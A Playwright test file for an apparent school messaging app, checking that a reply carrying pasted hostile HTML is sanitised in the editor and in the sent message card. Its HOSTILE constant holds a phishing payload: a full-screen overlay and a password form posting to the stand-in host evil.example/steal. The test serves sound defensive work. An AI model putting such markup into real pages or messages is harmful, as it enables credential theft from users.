/*
 * Pastes a body with a full-screen cover, a shifted paragraph and a password form into a reply,
 * then checks it twice: in the editor before sending, and in the card that appears afterwards. The
 * checks look at computed styles, positions on screen and whether other controls still take a tap,
 * so they test the outcome and not how the markup was cleaned. The page address is noted before
 * the reply and compared at the end to show that nothing navigated.
 */
import { calm, expect, expectAccessible, markTutorialStepsSeen, shot, test, HOME_TUTORIAL_STEPS } from './support/fixtures';

const TITLE = 'Reunión de apoderados 6° Básico A';
// A body that would cover the screen and ask for the password, posting it elsewhere.
const HOSTILE = [
  '<p>Tu clave, por favor</p>',
  '<div style="position: fixed; inset: 0; z-index: 9999; background: rgb(140, 0, 0); color: white">cubierta</div>',
  '<p style="transform: translateY(-600px); color: rgb(0, 0, 255)">arriba</p>',
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Entrar</button></form>',
].join('');

test('a reply carrying hostile markup is shown inside its card: nothing covers the bar or the other cards, no form, nothing leaves the app', async ({ page, open }) => {
  test.setTimeout(60_000);
  await page.addInitScript(() => window.localStorage.setItem('demo_splash_ms', '300'));
  // With these steps marked as seen, the bubbles over the card's options and the attach button do
  // not open, so there is none to close before using the card.
  await markTutorialStepsSeen(page, [...HOME_TUTORIAL_STEPS, 'card_message_more_options', 'Editor:onAttachment']);
  await open('/tutor/mensajes/0/0/42');
  await page.getByRole('textbox', { name: 'Usuario' }).fill('familia.demo');
  await page.getByRole('button', { name: 'Continuar' }).click();
  await page.getByLabel('Contraseña', { exact: true }).fill('demo1234');
  await page.getByRole('button', { name: 'Continuar' }).click();
  await expect(page.getByRole('heading', { name: TITLE, exact: true })).toBeVisible();
  const list = page.getByRole('region', { name: 'Mensajes' });
  const address = page.url();

  await list.getByRole('button', { name: 'Responder' }).first().click();
  const editable = list.frameLocator('iframe[title="Mensaje"]').locator('.note-editable');
  await editable.click();
  // Pasted, as a family would bring it from elsewhere.
  await editable.evaluate((element, html) => {
    // The callback runs in the editor's own frame and cannot see this module's variables, which is
    // why the markup is passed in as an argument. A scripted paste event inserts nothing by
    // itself, so the text appears only if the editor's paste handler puts it there.
    const data = new DataTransfer();
    data.setData('text/html', html);
    element.dispatchEvent(new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }));
  }, HOSTILE);
  await expect(editable.getByText('Tu clave, por favor')).toBeVisible();
  // What the editor shows is what will be sent: no cover, no form.
  await expect(editable.locator('form, input, button')).toHaveCount(0);
  await expect(editable.getByText('cubierta')).toHaveCSS('position', 'static');
  await list.getByRole('button', { name: 'Enviar' }).click();
  await expect(page.getByText('Mensaje enviado correctamente')).toBeVisible();

  const body = list.locator('[data-html="fragment"]').filter({ hasText: 'Tu clave, por favor' });
  await expect(body).toBeVisible();
  await expect(body.locator('form, input, button, [formaction]')).toHaveCount(0);
  await expect(body.getByText('cubierta')).toHaveCSS('position', 'static');
  await expect(body.getByText('arriba')).toHaveCSS('transform', 'none');
  // The colour stays while the position and the transform are dropped, so styles are filtered one
  // by one and not removed wholesale.
  await expect(body.getByText('arriba')).toHaveCSS('color', 'rgb(0, 0, 255)');
  // The body stays within its own box.
  const box = await body.boundingBox();
  const cover = await body.getByText('cubierta').boundingBox();
  // A missing box makes the expression null, which fails toBe(true). The extra pixel absorbs
  // rounding: a body at y 200 with height 150 accepts a lower edge of up to 351.
  expect(box && cover && cover.y >= box.y && cover.y + cover.height <= box.y + box.height + 1).toBe(true);

  // The bar and the message above stay visible and take taps (a trial tap fails on anything covering them).
  await expect(page.getByRole('button', { name: /^Atrás/ })).toBeVisible();
  await page.getByRole('button', { name: /^Atrás/ }).click({ trial: true, timeout: 3000 });
  await list.getByRole('button', { name: 'Más opciones' }).first().click({ trial: true, timeout: 3000 });
  await body.getByText('Tu clave, por favor').click();
  // Had the click put the focus in a form, Enter could submit it and change the address compared
  // next.
  await page.keyboard.press('Enter');
  expect(page.url()).toBe(address);
  await calm(list);
  await shot(page, 'messages-hostile-reply');
  await expectAccessible(page);
});
